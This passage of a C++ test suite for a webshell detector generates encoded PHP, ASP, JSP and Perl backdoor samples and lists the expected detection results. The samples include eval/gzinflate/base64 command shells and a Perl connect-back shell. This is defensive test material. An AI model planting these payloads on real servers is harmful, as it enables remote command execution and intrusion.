// Runs the real zv binary over a web root made of our own samples (one per
// family we cover, benign code using the same words, encoded variants built
// here) and checks which table and type every file lands in, in both modes.

#include "ZvTestSupport.h"

#include <algorithm>

#include <QDirIterator>
#include <QHash>
#include <QTemporaryDir>
#include <QTest>

namespace {

// gzinflate() input: raw deflate, i.e. qCompress without its 4-byte length,
// 2-byte zlib header and 4-byte checksum.
QByteArray rawDeflate(const QByteArray& data)
{
    // qCompress returns a 4-byte big-endian length followed by a zlib stream, which is a 2-byte
    // header, the raw deflate data and a 4-byte Adler-32 checksum. So mid(6, size - 10) drops the
    // first six and last four bytes. For example, a 40-byte result keeps the 30 bytes starting at
    // index 6.
    const QByteArray z = qCompress(data, 9);
    return z.mid(6, z.size() - 10);
}

// gzuncompress() input: the zlib stream.
QByteArray zlibStream(const QByteArray& data)
{
    // Only the 4-byte length prefix that qCompress adds is dropped, so the zlib header and
    // trailing checksum stay in place as gzuncompress() expects.
    return qCompress(data, 9).mid(4);
}

// Each ASCII letter moves 13 places within its own case and every other byte is kept, so applying
// it twice gives back the input. For example 'a' becomes 'n', 'N' becomes 'A', and '$' and '('
// pass through unchanged.
QByteArray rot13(QByteArray s)
{
    for (char& c : s) {
        if (c >= 'a' && c <= 'z')
            c = char('a' + (c - 'a' + 13) % 26);
        else if (c >= 'A' && c <= 'Z')
            c = char('A' + (c - 'A' + 13) % 26);
    }
    return s;
}

// Every byte, printable or not, becomes a four-character \xNN escape in lowercase hex. The uchar
// cast keeps bytes at 0x80 or above from printing as negative numbers. rightJustified pads single
// digits, so '$' (0x24) gives "\x24" and a newline gives "\x0a".
QByteArray phpEscaped(const QByteArray& s)
{
    QByteArray out;
    for (char c : s)
        out += "\\x" + QByteArray::number(uchar(c), 16).rightJustified(2, '0');
    return out;
}

// One scan result for a file: which table its row came from and the type read from its
// description.
struct Found
{
    // Stays '-' only for a default-constructed value; every stored entry overwrites it with a
    // letter taken from the table name.
    char table = '-';
    QString type;
};

} // namespace

// initTestCase builds the web root and runs both modes once, before any other slot runs. The other
// slots only read the stored results: detection once per data row, and the description check over
// every description collected.
class TestZvDetection : public QObject
{
    Q_OBJECT

private slots:
    // Copies the samples, writes the generated variants and fills m_scan, m_deep and
    // m_descriptions. Every other test depends on this having run first.
    void initTestCase();
    // One row per file, with the expected "table:type" string for each mode, or "-" when no row is
    // expected.
    void detection_data();
    // Compares the stored result for one file in both modes against its row.
    void detection();
    // Checks every description gathered from both runs against a fixed regular expression and
    // against typeOf.
    void descriptionsFollowTheFrontEndFormat();

private:
    // Runs zv in the given mode with its output folder under the work directory. It then records
    // each row from both result tables into found, keyed by the path relative to m_root.
    void scanInto(const QString& mode, QHash<QString, Found>& found);

    // The temporary directory holds the scanned "www" tree and one output folder per mode. It is
    // removed together with the test object.
    QTemporaryDir m_work;
    QString m_root;
    // Keyed by paths such as "site/php_eval_post.php", the same strings the data rows use, so a
    // lookup needs no path joining.
    QHash<QString, Found> m_scan, m_deep;
    // Appended by both scanInto calls, so a file that is flagged in both modes contributes two
    // descriptions.
    QList<QByteArray> m_descriptions;
};

void TestZvDetection::initTestCase()
{
    // Without a valid temporary directory, every later path would point nowhere; the test stops
    // here instead.
    QVERIFY(m_work.isValid());
    // The tree to scan sits in its own subfolder so the per-mode output folders lie beside it, not
    // inside the scanned root.
    m_root = m_work.filePath("www");
    // Only plain files at the top level of ZV_SAMPLES are listed, because no Subdirectories flag
    // is given. Every sample lands flat in "site".
    QDirIterator it(ZV_SAMPLES, QDir::Files);
    while (it.hasNext()) {
        it.next();
        // mkpath succeeds when the folder already exists, so repeating it on each pass is
        // harmless. If ZV_SAMPLES holds no files, "site" is never created.
        QDir().mkpath(m_root + "/site");
        // QFile::copy refuses to overwrite, so the copy fails if a target file already exists.
        QVERIFY(QFile::copy(it.filePath(), m_root + "/site/" + it.fileName()));
    }
    // Encoded variants of small shells, made here so every layer is ours.
    const QByteArray cmdGet = "system($_GET['c']);";
    // The command is deflated raw, then base64-encoded, and the wrapper reverses the steps in the
    // opposite order: base64_decode first, then gzinflate, then eval.
    writeFile(m_root + "/enc/eval_gzinflate.php",
              "<?php eval(gzinflate(base64_decode('" + rawDeflate(cmdGet).toBase64() + "'))); ?>");
    writeFile(m_root + "/enc/eval_gzuncompress.php",
              "<?php @eval(gzuncompress(base64_decode(\"" + zlibStream(cmdGet).toBase64() + "\"))); ?>");
    // The escaped string is only assigned, never called. Only its escapes, once undone, reveal a
    // command call.
    writeFile(m_root + "/enc/escaped_literal.php",
              "<?php $s = \"" + phpEscaped("system($_GET['x']);") + "\"; $t = 1; ?>");
    // Found only by decoding: nothing on the surface names a dangerous call.
    writeFile(m_root + "/enc/hidden_base64.php",
              "<?php\n$p = '" + QByteArray("passthru($_REQUEST['go']);").toBase64() +
                  "';\n$f = 'cr' . 'eate_' . 'function';\n$g = $f('', base64_decode($p));\n$g();\n");
    // The payload appears only as hex digits passed to hex2bin and is never run. Detection here
    // depends on decoding the literal.
    writeFile(m_root + "/enc/hidden_hex.php",
              "<?php\n$h = hex2bin('" + QByteArray("system($_POST['a']);").toHex() + "');\n$k = 1;\n");
    // The innermost layer; its quotes are double so it can sit inside the single-quoted str_rot13
    // literal of the next layer.
    const QByteArray layer3 = "system($_POST[\"q\"]);";
    // The middle layer stores the command rot13-rotated inside str_rot13, so after base64 and
    // inflate there is still one more layer to undo.
    const QByteArray layer2 = "$z = str_rot13('" + rot13(layer3) + "');";
    // Three layers in total: base64 outside, raw deflate inside that, and the rot13 string inside
    // that. The command shows only after all three are undone.
    writeFile(m_root + "/enc/three_layers.php",
              "<?php\n$d = gzinflate(base64_decode('" + rawDeflate(layer2).toBase64() + "'));\n$n = 2;\n");
    // An empty file and an empty folder are fine.
    writeFile(m_root + "/empty/empty.php", "");
    // A folder with no files at all, next to an empty file, so an empty directory in the walk and
    // a zero-byte input are both covered.
    QDir().mkpath(m_root + "/empty/nothing");

    // A script's own decoder: every byte shifted or XORed after base64 and
    // gzinflate, the payload handed to eval.
    QByteArray shifted = cmdGet;
    // Adding 3 keeps every byte of this command below 0x80, because its highest character is 'y'
    // (0x79 + 3 = 0x7C). The PHP decoder's ord() - 3 then gives back exactly the original.
    for (char& c : shifted)
        c = char(c + 3);
    writeFile(m_root + "/enc/own_decoder_shift.php",
              "<?php\nfunction dec($s) {\n  $s = gzinflate(base64_decode($s));\n  for ($i = 0; $i < "
              "strlen($s); $i++)\n"
              "    $s[$i] = chr(ord($s[$i]) - 3);\n  return $s;\n}\neval(dec('" +
                  rawDeflate(shifted).toBase64() + "'));\n");
    // XOR with a fixed key undoes itself, so the page's own foreach loop applying ^ 0x2A again
    // recovers the command. The called function's name is also split into two concatenated
    // literals.
    QByteArray xored = "passthru($_POST['p']);";
    for (char& c : xored)
        c = char(c ^ 0x2A);
    writeFile(m_root + "/enc/own_decoder_xor.php",
              "<?php\n$d = base64_decode('" + xored.toBase64() +
                  "');\n$o = '';\nforeach (str_split($d) as $c) $o .= chr(ord($c) ^ 0x2A);\n$f = 'as' . "
                  "'sert';\n$f($o);\n");
    // execute(unescape("%uXXXX%XX")) in a classic ASP page
    QByteArray escaped;
    // Every 'e' is written in the %uXXXX form and every other character as %XX. For example '('
    // becomes "%28", so both escape styles that unescape() accepts appear in one string.
    for (char c : QByteArray("eval(request(\"z\"))"))
        escaped +=
            (c == 'e' ? QByteArray("%u0065") : "%" + QByteArray::number(uchar(c), 16).rightJustified(2, '0'));
    // The expected result for this page is a confirmed ASP eval type in both modes, so the escapes
    // must be undone without the deep decoding pass.
    writeFile(m_root + "/enc/unescape_execute.asp",
              "<%\nDim s\ns = unescape(\"" + escaped + "\")\nExecute s\n%>\n");
    // Another language's code inside a PHP page still meets that language's rules.
    writeFile(m_root + "/mixed/php_page_with_asp_block.php",
              "<?php echo 'menu'; ?>\n<%eval request(\"pass\")%>\n");
    // The PHP page carries a JSP directive and scriptlet. The expected JSP type shows the block is
    // judged by JSP rules despite the .php name.
    writeFile(m_root + "/mixed/php_page_with_jsp_block.php",
              "<?php echo 'menu'; ?>\n<%@ page import=\"java.io.*\" %>\n"
              "<% Process p = Runtime.getRuntime().exec(request.getParameter(\"cmd\")); %>\n");
    // A payload cut off by the end of the file (copied short) shows its head.
    QByteArray longPayload = "system($_GET['c']);\n";
    // The filler lines after the command make the compressed stream long, so cutting it still
    // leaves the command's part intact. For example, n = 1 gives 7919 % 10007 = 7919, which is
    // "63z" in base 36.
    for (int n = 0; n < 400; ++n)
        longPayload +=
            "$t[" + QByteArray::number(n) + "] = '" + QByteArray::number(n * 7919 % 10007, 36) + "';\n";
    // The full base64 text is built first; its length decides where the cut falls.
    const QByteArray cut = rawDeflate(longPayload).toBase64();
    // Keeping size * 3 / 4 characters drops the last quarter, so 1000 characters become 750. The
    // quote and parentheses are never closed and the base64 length need not be a multiple of 4.
    // Scan still sees an encoded-payload page, and deepscan recovers the leading command.
    writeFile(m_root + "/enc/cut_off_payload.php",
              "<?php eval(gzinflate(base64_decode('" + cut.left(cut.size() * 3 / 4) + "\n");
    // A Perl connect-back script carried by a PHP page in base64 broken over lines.
    const QByteArray perlShell =
        "#!/usr/bin/perl\nuse Socket;\nsocket(S, PF_INET, SOCK_STREAM, getprotobyname('tcp'));\n"
        "connect(S, sockaddr_in($ARGV[1], inet_aton($ARGV[0])));\nopen(STDIN, \">&S\");\n"
        "open(STDOUT, \">&S\");\nsystem('/bin/sh -i');\n";
    // The Perl script is base64-encoded whole; only the PHP string holding it is split.
    const QByteArray perl64 = perlShell.toBase64();
    QByteArray pieces;
    // Chunks of 60 characters start at 0, 60, 120 and so on; mid returns a shorter final chunk.
    // For example, 130 characters give pieces of 60, 60 and 10.
    for (int at = 0; at < perl64.size(); at += 60)
        pieces += QByteArray(pieces.isEmpty() ? "" : " .\n  ") + "\"" + perl64.mid(at, 60) + "\"";
    // The decoded text is only written to a file, never run by PHP. The expected deepscan type is
    // the Perl one, taken from what the decoded script does.
    writeFile(m_root + "/enc/perl_in_php.php",
              "<?php\n$bc = " + pieces + ";\nfile_put_contents('/tmp/bc.pl', base64_decode($bc));\n");

    // base64 in a shuffled alphabet, put back by strtr() with literal tables
    const QByteArray standard = "ABCDEFGHIJKLMNOPQRSTUVWXYZabcdefghijklmnopqrstuvwxyz0123456789+/";
    // Reversing the standard alphabet maps position i to 63 - i, so 'A' becomes '/' and '/'
    // becomes 'A'.
    QByteArray shuffled = standard;
    std::reverse(shuffled.begin(), shuffled.end());
    // The base64 text is produced with the standard alphabet and then remapped one character at a
    // time.
    QByteArray mapped = QByteArray("shell_exec($_REQUEST['k']);").toBase64();
    // '=' padding is not in either table, so it is left as it is; strtr in the page leaves it
    // alone too.
    for (char& c : mapped)
        if (c != '=')
            c = shuffled.at(standard.indexOf(c));
    // strtr with the shuffled table first and the standard table second maps each character back,
    // so base64_decode in the page sees ordinary base64.
    writeFile(m_root + "/enc/strtr_alphabet.php", "<?php\n$a = strtr('" + mapped + "', '" + shuffled +
                                                      "', '" + standard +
                                                      "');\n$b = base64_decode($a);\n$n = 0;\n");

    // Perl code kept in base64 and evaluated
    const QByteArray perlCmd = "use CGI;\nmy $q = CGI->new;\nprint $q->header('text/plain');\n"
                               "my $c = $q->param('c') || 'id';\nprint `$c 2>&1`;\nprint \"done\\n\";\n"
                               "# keeps the page short\n1;\n";
    // The Perl source is stored only as base64 and handed to eval. The expected results are an
    // encoded-payload type in scan and the decoded program's own type in deepscan.
    writeFile(m_root + "/enc/perl_encoded_eval.pl",
              "#!/usr/bin/perl\nuse MIME::Base64;\neval(decode_base64('" + perlCmd.toBase64() + "'));\n");

    // Both runs come after every file is written, so the two modes see the same tree. The order
    // only decides the order of m_descriptions.
    scanInto("scan", m_scan);
    scanInto("deepscan", m_deep);
}

void TestZvDetection::scanInto(const QString& mode, QHash<QString, Found>& found)
{
    // One output folder per mode, named after the mode, so the two runs' databases never share a
    // file.
    const QString dir = m_work.filePath(mode);
    QDir().mkpath(dir);
    const ZvRun r = runZv({mode, m_root}, dir);
    // A crash, a timeout or a non-zero exit fails the setup, and zv's own output becomes the
    // failure message.
    QVERIFY2(r.finished && r.code == 0, r.out + r.err);
    // Confirmed rows are read before suspicious ones; a file should have at most one row across
    // both tables.
    for (const char* table : {ResultsSchema::kConfirmedTable, ResultsSchema::kSuspiciousTable}) {
        for (const ZvRow& row : readRows(dir + "/data.db", table)) {
            // Drops m_root and the following separator, so ".../www/site/a.php" becomes
            // "site/a.php". This relies on zv reporting paths that start with the root exactly as
            // it was passed.
            const QString rel = QString::fromUtf8(row.filepath).mid(m_root.size() + 1);
            // A second row for the same file in either table fails the setup rather than silently
            // replacing the first.
            QVERIFY2(!found.contains(rel), qPrintable("two rows for " + rel));
            // The fifth character of the table name is stored as the table letter; the expected
            // strings compare it as 'b' or 's'.
            found.insert(rel, Found{table[4], typeOf(row.description)});
            // Every row's raw description is kept for the format test, whatever file or table it
            // came from.
            m_descriptions.append(row.description);
        }
    }
}

void TestZvDetection::detection_data()
{
    // The first column is only the file's relative path; it also serves as the row name.
    QTest::addColumn<QString>("file");
    QTest::addColumn<QString>("inScan");
    QTest::addColumn<QString>("inDeep");
    // "b:Type" confirmed, "s:Type" suspicious, "-" nothing.
    struct Case
    {
        // Each entry is plain string literals: the relative path, then the expected result in scan
        // and in deepscan, each "b:Type", "s:Type" or "-".
        const char *file, *scan, *deep;
    };
    // Where the two columns differ, deepscan found a decoded payload or a file whose name scan
    // does not cover. A file flagged by zv but missing here goes unchecked, because only the
    // listed files are compared.
    const Case cases[] = {
        // PHP one-line backdoors and callbacks
        {"site/php_eval_post.php", "b:PHPEvalBackdoor", "b:PHPEvalBackdoor"},
        {"site/php_assert_request.php", "b:PHPEvalBackdoor", "b:PHPEvalBackdoor"},
        {"site/php_eval_glued.php", "b:PHPEvalBackdoor", "b:PHPEvalBackdoor"},
        {"site/php_request_as_function.php", "b:PHPVariableFunction", "b:PHPVariableFunction"},
        {"site/php_callback_map.php", "b:PHPCallbackBackdoor", "b:PHPCallbackBackdoor"},
        {"site/php_callback_name.php", "b:PHPCallbackBackdoor", "b:PHPCallbackBackdoor"},
        {"site/php_usort_callback.php", "b:PHPCallbackBackdoor", "b:PHPCallbackBackdoor"},
        {"site/php_create_function.php", "b:PHPCreateFunction", "b:PHPCreateFunction"},
        {"site/php_preg_replace_e.php", "b:PHPPregReplaceExec", "b:PHPPregReplaceExec"},
        // names hidden by rot13, hex escapes, chr() and concatenation
        {"site/php_rot13_name.php", "b:PHPEvalBackdoor", "b:PHPEvalBackdoor"},
        {"site/php_hex_name.php", "b:PHPEvalBackdoor", "b:PHPEvalBackdoor"},
        {"site/php_chr_assert.php", "b:PHPEvalBackdoor", "b:PHPEvalBackdoor"},
        {"site/php_chr_system.php", "b:PHPCommandShell", "b:PHPCommandShell"},
        {"site/php_concat_assert.php", "b:PHPEvalBackdoor", "b:PHPEvalBackdoor"},
        // command shells, managers, uploads, loaders, families
        {"site/php_cmd_direct.php", "b:PHPCommandShell", "b:PHPCommandShell"},
        {"site/php_cmd_two_step.php", "b:PHPCommandShell", "b:PHPCommandShell"},
        {"site/php_backtick.php", "b:PHPCommandShell", "b:PHPCommandShell"},
        {"site/php_reverse_shell.php", "b:PHPReverseShell", "b:PHPReverseShell"},
        {"site/php_file_manager.php", "b:PHPFileManager", "b:PHPFileManager"},
        {"site/php_upload_backdoor.php", "b:PHPUploadBackdoor", "b:PHPUploadBackdoor"},
        {"site/php_writer.php", "b:PHPUploadBackdoor", "b:PHPUploadBackdoor"},
        {"site/php_family_wso.php", "b:PHPWSOShell", "b:PHPWSOShell"},
        {"site/php_encrypted_loader.php", "b:PHPEncryptedLoader", "b:PHPEncryptedLoader"},
        {"site/php_include_request.php", "s:PHPFileInclude", "s:PHPFileInclude"},
        {"site/php_tiny_eval.php", "b:PHPEvalBackdoor", "b:PHPEvalBackdoor"},
        {"site/php_header_eval.php", "b:PHPEvalBackdoor", "b:PHPEvalBackdoor"},
        {"site/php_braced_post.php", "b:PHPEvalBackdoor", "b:PHPEvalBackdoor"},
        {"site/php_backtick_var.php", "b:PHPCommandShell", "b:PHPCommandShell"},
        {"site/php_extract.php", "b:PHPExtractBackdoor", "b:PHPExtractBackdoor"},
        {"site/php_obfuscated_vars.php", "b:PHPObfuscatedCode", "b:PHPObfuscatedCode"},
        {"site/php_ld_preload.php", "b:PHPFunctionBypass", "b:PHPFunctionBypass"},
        {"site/php_known_shell.php", "b:PHPKnownShell", "b:PHPKnownShell"},
        {"site/php_tiny_command.php", "b:PHPCommandShell", "b:PHPCommandShell"},
        {"site/php_agent_eval.php", "b:PHPEvalBackdoor", "b:PHPEvalBackdoor"},
        {"site/php_script_writer.php", "b:PHPUploadBackdoor", "b:PHPUploadBackdoor"},
        {"site/php_braced_concat.php", "b:PHPEvalBackdoor", "b:PHPEvalBackdoor"},
        {"site/php_session_eval.php", "b:PHPEvalBackdoor", "b:PHPEvalBackdoor"},
        {"site/php_remote_eval.php", "b:PHPEvalBackdoor", "b:PHPEvalBackdoor"},
        {"site/php_filter_callback.php", "b:PHPCallbackBackdoor", "b:PHPCallbackBackdoor"},
        {"site/php_eval_glued_b64.php", "b:PHPEncodedPayload", "b:PHPCommandShell"},
        {"site/php_data_include.php", "b:PHPEncodedPayload", "b:PHPEvalBackdoor"},
        // PHP: names assembled at run time and input followed to its sink
        {"site/php_r2_client_socket.php", "b:PHPReverseShell", "b:PHPReverseShell"},
        {"site/php_r2_packer.php", "b:PHPShellEncoder", "b:PHPShellEncoder"},
        {"site/php_r2_preload.php", "b:PHPFunctionBypass", "b:PHPFunctionBypass"},
        {"site/php_r2_symbols.php", "s:PHPObfuscatedCode", "s:PHPObfuscatedCode"},
        {"site/php_r2_session_reader.php", "s:PHPSessionStealer", "s:PHPSessionStealer"},
        {"site/php_r2_dump_script.php", "s:PHPDatabaseTool", "s:PHPDatabaseTool"},
        {"site/php_r2_tiny_include.php", "b:PHPFileInclude", "b:PHPFileInclude"},
        {"site/php_r2_template_plant.php", "b:PHPSqlShellWriter", "b:PHPSqlShellWriter"},
        {"site/php_r2_path_browser.php", "s:PHPFileManager", "s:PHPFileManager"},
        {"site/php_r2_relay.php", "s:PHPNetworkTunnel", "s:PHPNetworkTunnel"},
        {"site/php_r4_varvar.php", "b:PHPCommandShell", "b:PHPCommandShell"},
        {"site/php_r4_unserialize.php", "b:PHPUnserializeBackdoor", "b:PHPUnserializeBackdoor"},
        {"site/php_r4_mailer.php", "b:PHPMassMailer", "b:PHPMassMailer"},
        {"site/php_r4_db_client.php", "b:PHPDatabaseTool", "b:PHPDatabaseTool"},
        {"site/php_r4_exif.php", "b:PHPVariableFunction", "b:PHPVariableFunction"},
        {"site/php_r4_write_include.php", "b:PHPFileInclude", "b:PHPFileInclude"},
        {"site/php_r4_imap.php", "b:PHPCommandShell", "b:PHPCommandShell"},
        {"site/benign_r4_imap_inbox.php", "-", "-"},
        {"site/benign_r4_router.php", "-", "-"},
        {"site/benign_r4_mail_db.php", "-", "-"},
        {"site/benign_r4_cache_object.php", "-", "-"},
        {"site/benign_r2_client_log.php", "-", "-"},
        {"site/benign_r2_form_forward.php", "-", "-"},
        {"site/benign_r2_download_index.php", "-", "-"},
        {"site/benign_r2_tiny_router.php", "-", "-"},
        {"site/benign_r2_template_update.php", "-", "-"},
        {"site/benign_r2_backup_class.php", "-", "-"},
        {"site/benign_r2_minifier.php", "-", "-"},
        {"site/benign_r2_underscore.php", "-", "-"},
        {"site/benign_r2_session_gc.php", "-", "-"},
        {"site/php_flow_xor_name.php", "b:PHPEvalBackdoor", "b:PHPEvalBackdoor"},
        {"site/php_flow_register_globals.php", "b:PHPCommandShell", "b:PHPCommandShell"},
        {"site/php_flow_wrapper.php", "b:PHPCommandShell", "b:PHPCommandShell"},
        {"site/php_flow_socket.php", "b:PHPReverseShell", "b:PHPReverseShell"},
        {"site/php_flow_callback_input.php", "b:PHPCallbackBackdoor", "b:PHPCallbackBackdoor"},
        {"site/php_flow_writer.php", "b:PHPUploadBackdoor", "b:PHPUploadBackdoor"},
        {"site/php_flow_benign_router.php", "-", "-"},
        {"site/php_flow_benign_form.php", "-", "-"},
        // PHP: tools that do not run commands (managers, dumpers, mailers, tunnels)
        {"site/php_kit_toolkit.php", "b:PHPWebshellKit", "b:PHPWebshellKit"},
        {"site/php_kit_dbtool.php", "b:PHPDatabaseTool", "b:PHPDatabaseTool"},
        {"site/php_kit_db_dump.php", "s:PHPDatabaseTool", "s:PHPDatabaseTool"},
        {"site/php_kit_db_console.php", "b:PHPDatabaseTool", "b:PHPDatabaseTool"},
        {"site/php_kit_sql_shell_writer.php", "b:PHPSqlShellWriter", "b:PHPSqlShellWriter"},
        {"site/php_kit_tunnel.php", "b:PHPNetworkTunnel", "b:PHPNetworkTunnel"},
        {"site/php_kit_flood.php", "b:PHPFloodTool", "b:PHPFloodTool"},
        {"site/php_kit_back_connect.php", "b:PHPReverseShell", "b:PHPReverseShell"},
        {"site/php_kit_scanner.php", "b:PHPPortScanner", "b:PHPPortScanner"},
        {"site/php_kit_config_harvest.php", "b:PHPConfigHarvester", "b:PHPConfigHarvester"},
        {"site/php_kit_mailer.php", "b:PHPMassMailer", "b:PHPMassMailer"},
        {"site/php_kit_form_command.php", "b:PHPCommandShell", "b:PHPCommandShell"},
        {"site/php_kit_exec_fallback.php", "b:PHPCommandShell", "b:PHPCommandShell"},
        {"site/php_kit_command_by_name.php", "b:PHPCommandShell", "b:PHPCommandShell"},
        {"site/php_kit_com_shell.php", "b:PHPComShell", "b:PHPComShell"},
        {"site/php_kit_xslt_callback.php", "b:PHPXsltBackdoor", "b:PHPXsltBackdoor"},
        {"site/php_kit_zlib_reader.php", "b:PHPFileManager", "b:PHPFileManager"},
        {"site/php_kit_form_query.php", "b:PHPDatabaseTool", "b:PHPDatabaseTool"},
        {"site/php_kit_udf_loader.php", "b:PHPDatabaseEscalation", "b:PHPDatabaseEscalation"},
        // writes request text to a request-named file: the flow check confirms it
        {"site/php_kit_file_browser.php", "b:PHPUploadBackdoor", "b:PHPUploadBackdoor"},
        {"site/php_kit_quick_editor.php", "b:PHPFileManager", "b:PHPFileManager"},
        {"site/php_kit_glob_walker.php", "b:PHPFileManager", "b:PHPFileManager"},
        {"site/php_kit_writable_probe.php", "s:PHPDirectoryProbe", "s:PHPDirectoryProbe"},
        {"site/php_kit_upload_as_script.php", "b:PHPUploadBackdoor", "b:PHPUploadBackdoor"},
        {"site/php_kit_admin_creator.php", "b:PHPAdminCreator", "b:PHPAdminCreator"},
        {"site/php_kit_dropper.php", "s:PHPRemoteDropper", "s:PHPRemoteDropper"},
        {"site/php_kit_include_image.php", "s:PHPFileInclude", "s:PHPFileInclude"},
        // the same calls in ordinary application code
        {"site/benign_kit_admin_files.php", "-", "-"},
        {"site/benign_kit_contact.php", "-", "-"},
        {"site/benign_kit_db_backup.php", "-", "-"},
        {"site/benign_kit_installer.php", "-", "-"},
        {"site/benign_kit_status.php", "-", "-"},
        {"site/benign_kit_template_cache.php", "-", "-"},
        {"site/benign_kit_smtp_check.php", "-", "-"},
        // not a script name: found by deepscan only
        {"site/image_shell.jpg", "-", "b:PHPImageShell"},
        {"site/php_named_txt.txt", "-", "b:PHPCommandShell"},
        {"site/htaccess_handler.htaccess", "-", "b:PHPHandlerOverride"},
        // JSP and JSPX
        // JSP: input followed to its sink, loaders, tunnels, writers
        {"site/jsp_exec_helper.jsp", "b:JSPCmdShell", "b:JSPCmdShell"},
        {"site/jsp_reflection_pieces.jsp", "b:JSPReflectionExec", "b:JSPReflectionExec"},
        {"site/jspx_loader.jspx", "b:JSPClassLoader", "b:JSPClassLoader"},
        {"site/jsp_writer_two_step.jsp", "b:JSPUploadBackdoor", "b:JSPUploadBackdoor"},
        {"site/jsp_multipart_writer.jsp", "b:JSPUploadBackdoor", "b:JSPUploadBackdoor"},
        {"site/jsp_log_writer.jsp", "b:JSPUploadBackdoor", "b:JSPUploadBackdoor"},
        {"site/jsp_socket_tunnel.jsp", "b:JSPSocketTunnel", "b:JSPSocketTunnel"},
        {"site/jsp_file_browser.jsp", "b:JSPFileManager", "b:JSPFileManager"},
        {"site/jsp_sql_client.jsp", "b:JSPDatabaseClient", "b:JSPDatabaseClient"},
        {"site/jsp_el_processor.jsp", "b:JSPExpressionInjection", "b:JSPExpressionInjection"},
        {"site/jsp_jndi_lookup.jsp", "b:JSPJndiInjection", "b:JSPJndiInjection"},
        {"site/jsp_reverse_shell.jsp", "b:JSPReverseShell", "b:JSPReverseShell"},
        {"site/jsp_table_dump.jsp", "b:JSPDatabaseDump", "b:JSPDatabaseDump"},
        {"site/jsp_url_probe.jsp", "s:JSPNetworkProbe", "s:JSPNetworkProbe"},
        {"site/jsp_memory_filter.jsp", "b:JSPMemoryShell", "b:JSPMemoryShell"},
        {"site/jsp_embedded_class.jsp", "b:JSPClassLoader", "b:JSPClassLoader"},
        {"site/jsp_el_reflection.jsp", "b:JSPExpressionInjection", "b:JSPExpressionInjection"},
        {"site/jspx_other_prefix.jspx", "b:JSPCmdShell", "b:JSPCmdShell"},
        {"site/jsp_benign_el.jsp", "-", "-"},
        {"site/jsp_benign_upload.jsp", "-", "-"},
        {"site/jsp_benign_status.jsp", "-", "-"},
        {"site/jsp_benign_catalog.jsp", "-", "-"},
        {"site/jspx_benign_page.jspx", "-", "-"},
        {"site/jsp_cmd.jsp", "b:JSPCmdShell", "b:JSPCmdShell"},
        {"site/jsp_process_builder.jsp", "b:JSPCmdShell", "b:JSPCmdShell"},
        {"site/jspx_cmd.jspx", "b:JSPCmdShell", "b:JSPCmdShell"},
        {"site/jsp_class_loader.jsp", "b:JSPClassLoader", "b:JSPClassLoader"},
        {"site/jsp_reflection.jsp", "b:JSPReflectionExec", "b:JSPReflectionExec"},
        {"site/jsp_script_engine.jsp", "b:JSPScriptEngine", "b:JSPScriptEngine"},
        {"site/jsp_writer.jsp", "b:JSPUploadBackdoor", "b:JSPUploadBackdoor"},
        {"site/jsp_unicode.jsp", "b:JSPCmdShell", "b:JSPCmdShell"},
        {"site/jsp_el_exec.jsp", "b:JSPCmdShell", "b:JSPCmdShell"},
        // XMLDecoder calls the methods the XML names; a file of the site's own stays clean
        {"site/jsp_r4_xml_decoder.jsp", "b:JSPXMLDecoder", "b:JSPXMLDecoder"},
        {"site/benign_r4_xml_settings.jsp", "-", "-"},
        // ASP and ASP.NET
        // ASP and ASP.NET: input followed to its sink, loaders, tunnels
        {"site/asp_r2_encoded_shell.asp", "b:ASPCmdShell", "b:ASPCmdShell"},
        {"site/asp_r2_saved_as_php.php", "b:ASPFileManager", "b:ASPFileManager"},
        {"site/asp_r2_benign_template.php", "-", "-"},
        {"site/asp_r2_substitution_loop.asp", "b:ASPCmdShell", "b:ASPCmdShell"},
        {"site/asp_r2_benign_flip.asp", "s:ASPObfuscated", "s:ASPObfuscated"},
        {"site/asp_shell_variable.asp", "b:ASPCmdShell", "b:ASPCmdShell"},
        {"site/asp_marker_decoder.asp", "b:ASPEvalBackdoor", "b:ASPEvalBackdoor"},
        {"site/aspx_control_cmd.aspx", "b:ASPXProcessShell", "b:ASPXProcessShell"},
        {"site/asmx_service_cmd.asmx", "b:ASPXProcessShell", "b:ASPXProcessShell"},
        {"site/ashx_tunnel.ashx", "b:ASPXSocketTunnel", "b:ASPXSocketTunnel"},
        {"site/aspx_reflection_load.aspx", "b:ASPXReflectionLoader", "b:ASPXReflectionLoader"},
        {"site/aspx_sql_console.aspx", "b:ASPSqlManager", "b:ASPSqlManager"},
        {"site/asp_folder_browser.asp", "b:ASPFileManager", "b:ASPFileManager"},
        {"site/asp_stream_drop.asp", "b:ASPUploadBackdoor", "b:ASPUploadBackdoor"},
        {"site/asp_xslt_exec.asp", "b:ASPXsltScript", "b:ASPXsltScript"},
        {"site/ashx_page_writer.ashx", "b:ASPScriptDropper", "b:ASPScriptDropper"},
        {"site/asp_encoded_exec.asp", "s:ASPObfuscated", "s:ASPObfuscated"},
        {"site/asp_benign_admin.asp", "-", "-"},
        {"site/aspx_benign_tools.aspx", "-", "-"},
        {"site/asp_benign_dispatch.asp", "-", "-"},
        {"site/asp_eval.asp", "b:ASPEvalBackdoor", "b:ASPEvalBackdoor"},
        {"site/asp_execute.asp", "b:ASPEvalBackdoor", "b:ASPEvalBackdoor"},
        {"site/asp_eval_cer.cer", "b:ASPEvalBackdoor", "b:ASPEvalBackdoor"},
        {"site/aspx_eval.aspx", "b:ASPEvalBackdoor", "b:ASPEvalBackdoor"},
        {"site/aspx_process.aspx", "b:ASPXProcessShell", "b:ASPXProcessShell"},
        {"site/aspx_loader.aspx", "b:ASPXReflectionLoader", "b:ASPXReflectionLoader"},
        {"site/asp_wscript.asp", "b:ASPCmdShell", "b:ASPCmdShell"},
        {"site/asp_upload.asp", "b:ASPUploadBackdoor", "b:ASPUploadBackdoor"},
        {"site/asp_decode_execute.asp", "b:ASPEvalBackdoor", "b:ASPEvalBackdoor"},
        {"site/aspx_compiler.aspx", "b:ASPXCompilerBackdoor", "b:ASPXCompilerBackdoor"},
        {"site/asp_two_step.asp", "b:ASPEvalBackdoor", "b:ASPEvalBackdoor"},
        {"site/asp_script_control.asp", "b:ASPEvalBackdoor", "b:ASPEvalBackdoor"},
        // shells by class id, Function constructor, GetRef; the same words in plain pages
        {"site/asp_r4_clsid_shell.asp", "b:ASPCmdShell", "b:ASPCmdShell"},
        {"site/benign_r4_clsid_object.asp", "-", "-"},
        {"site/asp_r4_function_ctor.asp", "b:ASPEvalBackdoor", "b:ASPEvalBackdoor"},
        {"site/benign_r4_jscript_function.asp", "-", "-"},
        {"site/asp_r4_getref_execute.asp", "b:ASPEvalBackdoor", "b:ASPEvalBackdoor"},
